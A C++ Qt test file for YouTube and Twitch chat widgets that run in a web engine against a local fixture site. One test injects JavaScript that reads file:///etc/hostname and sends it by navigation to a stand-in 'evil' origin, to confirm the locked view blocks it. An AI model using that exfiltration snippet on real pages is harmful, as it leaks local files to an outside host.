/*
 * Runs the YouTube and Twitch chat faces in a real web engine against a local fixture site. A face
 * joins a session on the chat-box session server, loads the fixture chat and hands the scanned
 * messages to a Receiver, whose first batch is compared with a hand-built expected batch. Other
 * tests check that no script runs without a session, that a locked view never reaches the
 * fixture's other origin, and that a killed renderer comes back with a doubled reload delay.
 * initTestCase makes one shared session server; the last test swaps it for the harness's own and
 * rebuilds it afterwards.
 */
#include "FakeFeedSite.h"
#include "FeedWebTest.h"
#include "LinkedAccountHarness.h"
#include "plugins/Twitch/PluginTwitchChatBox.h"
#include "plugins/Twitch/WidgetTwitchChatboxIcon.h"
#include "plugins/Youtube/PluginYoutubeChatBox.h"
#include "plugins/feeds/AssetDownloader.h"
#include "plugins/feeds/ChatboxSessionManager.h"
#include "plugins/feeds/WidgetChatboxIcon.h"
#include "plugins/feeds/WidgetChatboxStatus.h"

#include <QJsonDocument>
#include <QJsonObject>
#include <QStandardPaths>

#include <signal.h>

using FeedWebTest::evaluate;
using FeedWebTest::Receiver;

// The YouTube chat face with the web engine: the fixture chat read through the real session
// server, and the view's lock-down.
class TestChatFacesWeb : public QObject {
    Q_OBJECT
private slots:
    void initTestCase();
    void fixtureChatArrivesAsGoldenBatches();
    void noScriptWithoutASession();
    void lockedViewNeverReachesAnotherOrigin();
    void killedRendererReloads();
    void twitchScanGivesGoldenBatches();
    void placedWidgetsShowTheFixtureChat();

private:
    QJsonArray golden() const;
    // A face on the fixture chat joined as receiver; the first batch received.
    void startFace(WidgetChatboxIcon &face, Receiver &receiver);

    FakeFeedSite m_site;
    std::unique_ptr<ChatboxSessionManager> m_sessions;
};

void TestChatFacesWeb::initTestCase()
{
    // Qt's test mode sends standard paths to test locations, so the faces never write into the
    // user's real ones.
    QStandardPaths::setTestModeEnabled(true);
    // Set before any session manager is built here.
    ChatboxSessionManager::setDefaultPort(0);
    AssetDownloader::setLoopbackAllowedForTests(true);
    QVERIFY(m_site.listen());
    m_sessions = std::make_unique<ChatboxSessionManager>(0);
}

// The expected first YouTube batch: three messages, each an author part list under "id" and a
// message part list, with pictures given as fixture picture URLs. Bob's message holds 30
// text/picture pairs, w0, e0 up to w29, e29, so 60 parts. The third author text "<b>x</b>" stays
// plain text here; the face later shows it escaped.
QJsonArray TestChatFacesWeb::golden() const
{
    auto text = [](const QString &t) { return QJsonObject { { "type", "text" }, { "payload", t } }; };
    auto img = [this](const QString &name) {
        return QJsonObject { { "type", "img" }, { "payload", m_site.pictureUrl(name).toString() } };
    };
    QJsonArray capped;
    for (int i = 0; i < 30; ++i) {
        capped.append(text(QString("w%1").arg(i)));
        capped.append(img(QString("e%1").arg(i)));
    }
    return {
        QJsonObject { { "id", QJsonArray { img("photo1"), text("Ann"), img("badge1") } },
            { "message", QJsonArray { text("hi "), img("smile"), text(" there & back") } } },
        QJsonObject { { "id", QJsonArray { img("photo2"), text("Bob") } }, { "message", capped } },
        QJsonObject {
            { "id", QJsonArray { img("photo1"), text("<b>x</b>") } }, { "message", QJsonArray { text("plain") } } },
    };
}

void TestChatFacesWeb::startFace(WidgetChatboxIcon &face, Receiver &receiver)
{
    // The allow-list is set before any load, since the view refuses pages outside it.
    face.setAllowedOrigins({ m_site.origin() });
    face.resize(308, 456);
    face.show();
    // The session is joined before the page loads, so sessionToken has a value to hand to
    // parseChatboxContent.
    QVERIFY(m_sessions->joinSession(&receiver, "yt-1", 0));
    face.loadUrl(m_site.youtubeChatUrl());
    face.parseChatboxContent(m_sessions->sessionToken(&receiver), m_sessions->port());
    // The first batch may take a while: the page has to load, the script has to run and the
    // session server has to pass the batch on.
    QTRY_VERIFY_WITH_TIMEOUT(!receiver.received.isEmpty(), 15000);
}

void TestChatFacesWeb::fixtureChatArrivesAsGoldenBatches()
{
    WidgetChatboxIcon face;
    Receiver receiver;
    startFace(face, receiver);
    QCOMPARE(receiver.received.first().toArray(), golden());
    QWebEnginePage *page = face.webView()->page();
    // Read elements are gone, the malformed one stays for the next scan, the style is in.
    QCOMPARE(evaluate(page, "document.querySelectorAll('#items > *').length").toInt(), 1);
    QCOMPARE(evaluate(page, "document.querySelector('#items > *').id").toString(), QString("m3"));
    // The injected style element is present, and its text carries the colour #ff9900.
    QCOMPARE(evaluate(page, "document.getElementById('youtube_chat') !== null").toBool(), true);
    QVERIFY(evaluate(page, "document.getElementById('youtube_chat').innerText").toString().contains("#ff9900"));

    // Rendered through the face: pictures fetched once each and mapped.
    face.updateChatboxContent(receiver.received.first().toArray());
    QTRY_COMPARE_WITH_TIMEOUT(face.chatLines().size(), 3, 10000);
    QVERIFY(m_sessions->isUrlExisted(m_site.pictureUrl("photo1")));
    QVERIFY(face.chatLines()[2].contains("&lt;b&gt;x&lt;/b&gt;"));

    // A reload gets the script again: the same messages arrive once more.
    receiver.received.clear();
    // A reload drops the injected script, so receiving the golden batch again shows that it was
    // injected once more.
    face.webView()->reload();
    QTRY_VERIFY_WITH_TIMEOUT(!receiver.received.isEmpty(), 15000);
    QCOMPARE(receiver.received.first().toArray(), golden());
    // Ends the session joined in startFace.
    m_sessions->leaveSession("yt-1");
}

void TestChatFacesWeb::noScriptWithoutASession()
{
    WidgetChatboxIcon face;
    face.setAllowedOrigins({ m_site.origin() });
    QSignalSpy loaded(face.webView(), &QWebEngineView::loadFinished);
    face.loadUrl(m_site.youtubeChatUrl());
    QVERIFY(loaded.wait(15000));
    // The extra second gives a script time to run, so an unchanged count of five fixture items
    // means none ran.
    QTest::qWait(1000);
    QCOMPARE(evaluate(face.webView()->page(), "document.querySelectorAll('#items > *').length").toInt(), 5);
    // With no token the face only reloads; the same five items after a second load show the script
    // is still withheld.
    face.parseChatboxContent(QString(), m_sessions->port()); // an empty id loads again, still no script
    QVERIFY(loaded.wait(15000));
    QTest::qWait(1000);
    QCOMPARE(evaluate(face.webView()->page(), "document.querySelectorAll('#items > *').length").toInt(), 5);
}

void TestChatFacesWeb::lockedViewNeverReachesAnotherOrigin()
{
    WidgetChatboxIcon face;
    face.setAllowedOrigins({ m_site.origin() });
    QSignalSpy loaded(face.webView(), &QWebEngineView::loadFinished);
    // loadPage refuses an address that is not on the allow-list and reports this with false.
    QVERIFY(!face.webView()->loadPage(m_site.evilUrl())); // not on the allow-list
    face.loadUrl(m_site.youtubeChatUrl());
    QVERIFY(loaded.wait(15000));
    QWebEnginePage *page = face.webView()->page();
    const QString evil = m_site.evilUrl().toString();
    // Each script ends in "; 0" so the value returned to evaluate is a plain number, not a window,
    // element or promise.
    evaluate(page, QString("window.open('%1/popup'); 0").arg(evil));
    evaluate(page,
        QString("var f = document.createElement('iframe'); f.src = '%1/frame'; document.body.appendChild(f); 0")
            .arg(evil));
    // Tries to read a local file and carry its text to the other origin through a navigation.
    evaluate(page,
        QString("fetch('file:///etc/hostname').then(r => r.text()).then(t => { location.href = '%1/leak?' + t; }); 0")
            .arg(evil));
    evaluate(page, QString("location.href = '%1/navigate'; 0").arg(evil));
    // After two seconds the fixture site must have seen no request on its other origin, the page
    // must have refused at least two requests, and the view must still show the chat.
    QTest::qWait(2000);
    QCOMPARE(m_site.evilHits(), 0);
    QVERIFY(face.webView()->feedPage()->refusedCount() >= 2); // the frame and the navigation; pop-ups are off
    QCOMPARE(face.webView()->url(), m_site.youtubeChatUrl()); // still on the chat
}

void TestChatFacesWeb::killedRendererReloads()
{
    WidgetChatboxIcon face;
    Receiver receiver;
    startFace(face, receiver);
    receiver.received.clear();
    QSignalSpy restarted(face.webView(), &FeedWebView::rendererRestarted);
    // The renderer's process id must be known to kill it; SIGKILL ends it at once, as a crash
    // would.
    const qint64 pid = face.webView()->page()->renderProcessPid();
    QVERIFY(pid > 0);
    ::kill(pid_t(pid), SIGKILL);
    QVERIFY(restarted.wait(10000));
    // After one kill the delay is twice the first delay, so with kFirstReloadDelayMs of 500 it
    // would read 1000.
    QCOMPARE(face.webView()->reloadDelayMs(), 2 * FeedWebView::kFirstReloadDelayMs);
    QTRY_VERIFY_WITH_TIMEOUT(!receiver.received.isEmpty(), 15000); // the page and its script are back
    QCOMPARE(receiver.received.first().toArray(), golden());
    m_sessions->leaveSession("yt-1");
}

void TestChatFacesWeb::twitchScanGivesGoldenBatches()
{
    WidgetTwitchChatboxIcon face;
    face.setAllowedOrigins({ m_site.origin() });
    Receiver receiver;
    QVERIFY(m_sessions->joinSession(&receiver, "tw-1", 0));
    face.loadUrl(m_site.twitchChatUrl());
    // The same session flow as startFace, but on the Twitch fixture chat with session "tw-1".
    face.parseChatboxContent(m_sessions->sessionToken(&receiver), m_sessions->port());
    QTRY_VERIFY_WITH_TIMEOUT(!receiver.received.isEmpty(), 15000);
    auto text = [](const QString &t, const QString &c) {
        return QJsonObject { { "type", "text" }, { "payload", t }, { "class", c } };
    };
    auto img = [this](const QString &name) {
        return QJsonObject { { "type", "img" }, { "payload", m_site.pictureUrl(name).toString() } };
    };
    // Twitch parts also carry the class of their element. The reply's icon comes as an svg part
    // with its markup in "html" and an empty payload, and the notice keeps plain text in "payload"
    // beside escaped markup in "html".
    const QString name = "chat-author__display-name";
    const QJsonArray expected {
        QJsonObject { { "id",
                          QJsonArray { text("12:00", "chat-line__timestamp"), img("tbadge1"), img("tbadge2"),
                              text("Tim", name) } },
            { "message",
                QJsonArray { text(": ", "chat-message-separator"), text("hello ", "text-fragment"), img("kappa"),
                    text("@Ann", "mention-fragment"), text("x.example", "link-fragment") } } },
        QJsonObject { { "id",
                          QJsonArray { QJsonObject { { "type", "svg" }, { "class", "tw-svg" },
                                           { "html", "<svg width=\"8\" height=\"8\"></svg>" }, { "payload", "" } },
                              text("Replying to @Ann", "tw-overflow-hidden") } },
            { "message", QJsonArray { text(": earlier words", "tw-overflow-hidden") } } },
        QJsonObject {
            { "id", QJsonArray { text("Bob", name) } }, { "message", QJsonArray { text("agreed", "text-fragment") } } },
        QJsonObject { { "id", QJsonArray { text("Hil", name) } },
            { "message", QJsonArray { text("look at me", "chat-line__message-body--highlighted") } } },
        QJsonObject { { "id", QJsonArray {} },
            { "message",
                QJsonArray { QJsonObject { { "type", "text" }, { "payload", "x <script> y" },
                    { "html", "x &lt;script&gt; <b>y</b>" }, { "class", "notice" } } } } },
    };
    const QJsonArray batch = receiver.received.first().toArray();
    // Both sides are compared as serialized JSON text.
    QCOMPARE(QJsonDocument(batch).toJson(), QJsonDocument(expected).toJson());
    QWebEnginePage *page = face.webView()->page();
    // Six elements on the page carry the already-read class after the first scan.
    QCOMPARE(evaluate(page, "document.querySelectorAll('.quorvex-already-read').length").toInt(), 6);
    QCOMPARE(evaluate(page, "document.getElementById('twitch_chat') !== null").toBool(), true);
    // Rendered: the reply's quote before the reply, the notice's markup as text.
    face.updateChatboxContent(batch);
    QTRY_COMPARE_WITH_TIMEOUT(face.chatLines().size(), 5, 10000);
    QVERIFY(face.chatLines()[1].contains("Replying to @Ann"));
    QVERIFY(face.chatLines()[4].contains("x &lt;script&gt; y"));
    // Read lines stay read; a reload reads the page afresh with the script injected again.
    receiver.received.clear();
    face.webView()->reload();
    QTRY_VERIFY_WITH_TIMEOUT(!receiver.received.isEmpty(), 15000);
    QCOMPARE(QJsonDocument(receiver.received.first().toArray()).toJson(), QJsonDocument(expected).toJson());
    m_sessions->leaveSession("tw-1");
}

void TestChatFacesWeb::placedWidgetsShowTheFixtureChat()
{
    // Only one session server is wanted while the harness is alive, so the shared one is dropped
    // first.
    m_sessions.reset(); // the harness brings its own session server
    {
        LinkedAccountHarness h;
        // Two linked accounts, each with one active stream whose address is a fixture chat, so
        // each plug-in should find its chat through the fake cloud.
        h.link({ { "yt-1", "GOOGLE" }, { "tw-1", "TWITCH" } });
        h.cloud.setStreams("yt-1", { FakeCloudService::stream("active", h.site.youtubeChatUrl().toString()) });
        h.cloud.setStreams("tw-1", { FakeCloudService::stream("active", h.site.twitchChatUrl().toString()) });
        PluginYoutubeChatBox youtube;
        PluginTwitchChatBox twitch;
        youtube.pluginWidget()->show();
        twitch.pluginWidget()->show();
        youtube.init("yt-chat", QJsonObject());
        twitch.init("tw-chat", QJsonObject());
        // The YouTube face should show three lines and the Twitch face five, as in the tests
        // above, now reached through the plug-ins.
        QTRY_COMPARE_WITH_TIMEOUT(youtube.face()->chatLines().size(), 3, 20000);
        QTRY_COMPARE_WITH_TIMEOUT(twitch.face()->chatLines().size(), 5, 20000);
        QVERIFY(youtube.face()->chatLines()[0].contains("Ann"));
        QVERIFY(twitch.face()->chatLines()[0].contains("Tim"));
        QTRY_VERIFY(youtube.face()->banner()->isHidden()); // the chat shows a second after going online
        // Screenshots of both widgets and both property pages are saved only when this variable
        // names a folder.
        const QString out = qEnvironmentVariable("ORVEL_FEED_GRABS");
        if (!out.isEmpty()) {
            youtube.pluginWidget()->grab().save(out + "/youtube_chat.png");
            twitch.pluginWidget()->grab().save(out + "/twitch_chat.png");
            youtube.propertyWidget()->grab().save(out + "/youtube_page.png");
            twitch.propertyWidget()->grab().save(out + "/twitch_page.png");
        }
    }
    // Rebuilt after the block has destroyed the harness, so the shared session server exists again
    // as initTestCase left it.
    m_sessions = std::make_unique<ChatboxSessionManager>(0);
}

FEED_WEB_TEST_MAIN(TestChatFacesWeb)
#include "tst_chatfacesweb.moc"
